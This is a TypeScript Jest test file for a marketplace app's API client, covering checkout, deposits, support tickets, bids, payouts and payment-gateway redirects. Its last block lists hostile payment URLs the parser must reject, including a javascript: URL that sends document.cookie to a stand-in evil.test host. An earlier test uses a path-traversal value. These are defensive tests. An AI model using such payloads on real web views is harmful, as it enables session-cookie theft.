import { ApiClient } from '../core/apiClient';
import { RefusalError } from '../core/envelope';
import { decodeJson, type JsonObject } from '../core/json';
import { UnsafeUrlError } from '../core/safeUrl';
import { createApiHarness, json } from '../testing/apiHarness';
import { deleteAccount } from './account';
import { postDiscussion } from './catalogue';
import { placeBid, postProject } from './hub';
import { checkout, deposit, readGatewayRedirect } from './purchase';
import { createTicket, replyToTicket } from './support';
import { requestPayout } from './vendor';

/**
 * Renewed before each test, so history.post[0] is the request of the test at hand.
 */
let harness: ReturnType<typeof createApiHarness>;

beforeEach(() => {
  harness = createApiHarness();
  jest.spyOn(ApiClient, 'instance', 'get').mockReturnValue(harness.api);
  harness.mock.onPost().reply(...json(200, '{"success":true,"message":"ok","amount":20.0}'));
});

describe('server writes', () => {
  it.each<[string, () => Promise<unknown>, string, string, unknown]>([
    [
      'checkout without coupon or reference',
      () =>
        checkout({ scriptId: 7, licenseType: 'regular', paymentMethod: 'wallet', couponCode: '', transactionId: '' }),
      '/buyer/checkout',
      '{"script_id":7,"license_type":"regular","payment_method":"wallet"}',
      { kind: 'taken', message: 'ok' },
    ],
    [
      'checkout with both',
      () =>
        checkout({
          scriptId: 7,
          licenseType: 'extended',
          paymentMethod: 'manual_bank',
          couponCode: 'WELCOME10',
          transactionId: 'T1',
        }),
      '/buyer/checkout',
      '{"script_id":7,"license_type":"extended","payment_method":"manual_bank","coupon_code":"WELCOME10","transaction_id":"T1"}',
      { kind: 'taken', message: 'ok' },
    ],
    [
      'deposit online',
      () => deposit({ amount: 20, paymentMethod: 'payfast' }),
      '/buyer/wallet/deposit',
      '{"amount":20.0,"payment_method":"payfast"}',
      { gateway: undefined },
    ],
    [
      'deposit by transfer keeps an empty reference',
      () => deposit({ amount: 12.5, paymentMethod: 'manual_bank', transactionId: '' }),
      '/buyer/wallet/deposit',
      '{"amount":12.5,"payment_method":"manual_bank","transaction_id":""}',
      { gateway: undefined },
    ],
    [
      'discussion',
      () => postDiscussion(3, 'Works on PHP 8?'),
      '/scripts/3/discuss',
      '{"comment":"Works on PHP 8?"}',
      undefined,
    ],
    [
      'new ticket',
      () => createTicket({ subject: 'Help', priority: 'high', message: 'Broken' }),
      '/buyer/tickets',
      '{"subject":"Help","priority":"high","message":"Broken"}',
      undefined,
    ],
    ['ticket reply', () => replyToTicket(9, 'Thanks'), '/buyer/tickets/9/reply', '{"message":"Thanks"}', undefined],
    [
      'bid',
      () => placeBid(4, { amount: 50, deliveryDays: 7, proposal: 'I can' }),
      '/projects/4/bid',
      '{"amount":50.0,"delivery_days":7,"proposal":"I can"}',
      undefined,
    ],
    [
      'project',
      () =>
        postProject({
          title: 'T',
          description: 'D',
          budgetMin: 50,
          budgetMax: 200.5,
          deadlineDays: 7,
          skillsRequired: 'PHP',
        }),
      '/projects',
      '{"title":"T","description":"D","budget_min":50.0,"budget_max":200.5,"deadline_days":7,"skills_required":"PHP"}',
      undefined,
    ],
    [
      'payout',
      () => requestPayout({ amount: 20, method: 'EasyPaisa', accountDetails: '0300' }),
      '/vendor/payouts',
      '{"amount":20.0,"method":"EasyPaisa","account_details":"0300"}',
      undefined,
    ],
    ['account deletion', () => deleteAccount('secret'), '/auth/delete-account', '{"password":"secret"}', undefined],
  ])('%s', async (_name, send, path, body, typed) => {
    const reply = await send();
    const request = harness.mock.history.post[0];
    expect(request?.url).toBe(path);
    expect(request?.data).toBe(body);
    expect(reply).toEqual(typed);
  });

  it('throws on a refusal, so the caller can show why', async () => {
    // Removes the success reply set in beforeEach, so the 422 is the answer this call gets.
    harness.mock.resetHandlers();
    harness.mock.onPost().reply(...json(422, '{"success":false,"message":"Too short"}'));
    await expect(replyToTicket(1, 'x')).rejects.toThrow();
  });

  it('encodes values placed in the path', async () => {
    // The cast gets text past the number type. Each slash must become %2F, so the value stays a
    // single path segment and cannot lead to another endpoint.
    await replyToTicket('1/../../x' as unknown as number, 'hi');
    expect(harness.mock.history.post[0]?.url).toBe('/buyer/tickets/1%2F..%2F..%2Fx/reply');
  });
});

describe('typed replies', () => {
  const answer = (text: string) => {
    harness.mock.resetHandlers();
    harness.mock.onPost().reply(...json(200, text));
  };
  const order = () => checkout({ scriptId: 7, licenseType: 'regular', paymentMethod: 'wallet' });
  const GATEWAY =
    '"requires_redirect":true,"payment_url":"https://pay.test/eng/process","form_data":{"b":"2","a":1},"success_url":"s"';

  it.each<[string, string, unknown]>([
    ['a completed order without a message', '{"success":true}', { kind: 'taken', message: undefined }],
    [
      'a completed order whose message is blank',
      '{"success":true,"message":"  "}',
      { kind: 'taken', message: undefined },
    ],
    ['a refused order, whatever it asks for', `{"success":false,"message":"No",${GATEWAY}}`, { kind: 'refused' }],
    ['"success":"true" is no success', '{"success":"true"}', { kind: 'refused' }],
    [
      '"requires_redirect":"true" is a completed order',
      '{"success":true,"requires_redirect":"true"}',
      { kind: 'taken', message: undefined },
    ],
    [
      'an order to pay online',
      `{"success":true,${GATEWAY}}`,
      {
        kind: 'payment',
        gateway: {
          paymentUrl: 'https://pay.test/eng/process',
          formData: { b: '2', a: 1 },
          successUrl: 's',
          cancelUrl: '',
        },
      },
    ],
  ])('checkout: %s', async (_case, reply, typed) => {
    answer(reply);
    expect(await order()).toEqual(typed);
  });

  it('a deposit to pay online carries the gateway, even when its success is not true', async () => {
    answer(`{"success":false,${GATEWAY}}`);
    const { gateway } = await deposit({ amount: 20, paymentMethod: 'payfast' });
    expect(gateway?.paymentUrl).toBe('https://pay.test/eng/process');
    // The form keeps the reply's member order: the gateway signs the fields in that order.
    expect(Object.keys(gateway?.formData ?? {})).toEqual(['b', 'a']);
  });

  it.each([
    ['a redirect without an address', '{"success":true,"requires_redirect":true}'],
    [
      'a form that is no object',
      '{"success":true,"requires_redirect":true,"payment_url":"https://p.test","form_data":[1]}',
    ],
  ])('%s fails like an unreadable reply', async (_case, reply) => {
    answer(reply);
    const failure = await order().catch((error: unknown) => error);
    expect(ApiClient.extractError(failure)).toBe('The server sent a reply the app could not read.');
  });

  it.each<[string, () => Promise<unknown>, string, string]>([
    ['a comment', () => postDiscussion(3, 'Hi'), '{"success":false,"message":"Slow down."}', 'Slow down.'],
    ['a comment without a message', () => postDiscussion(3, 'Hi'), '{"success":false}', 'Comment not posted.'],
    [
      'a comment with a blank message',
      () => postDiscussion(3, 'Hi'),
      '{"success":false,"message":""}',
      'Comment not posted.',
    ],
    [
      'an account deletion',
      () => deleteAccount('x'),
      '{"success":false,"message":"Wrong password."}',
      'Wrong password.',
    ],
    ['an account deletion without a message', () => deleteAccount('x'), '{"message":null}', 'Account not deleted.'],
  ])('a refused %s fails with the text the user sees', async (_case, send, reply, text) => {
    answer(reply);
    const failure = await send().catch((error: unknown) => error);
    expect(failure).toBeInstanceOf(RefusalError);
    expect(ApiClient.extractError(failure)).toBe(text);
  });
});

describe('readGatewayRedirect', () => {
  const reply = (paymentUrl: string) =>
    decodeJson(
      `{"success":true,"requires_redirect":true,"payment_url":${JSON.stringify(paymentUrl)},"form_data":{"amount":10.0},"success_url":"https://q.test/payfast/success"}`,
    ) as JsonObject;

  it('takes the gateway address, the form and the return addresses', () => {
    const request = readGatewayRedirect(reply('https://sandbox.payfast.test/eng/process'));
    expect(request).toMatchObject({
      paymentUrl: 'https://sandbox.payfast.test/eng/process',
      successUrl: 'https://q.test/payfast/success',
      cancelUrl: '',
    });
  });

  // The form would be posted to the address: `javascript:` would run script inside the web view.
  it.each(["javascript:fetch('https://evil.test/'+document.cookie)", 'data:text/html,<script>1</script>', 'file:///x'])(
    'refuses the payment address %s',
    (paymentUrl) => {
      expect(() => readGatewayRedirect(reply(paymentUrl))).toThrow(UnsafeUrlError);
    },
  );
});
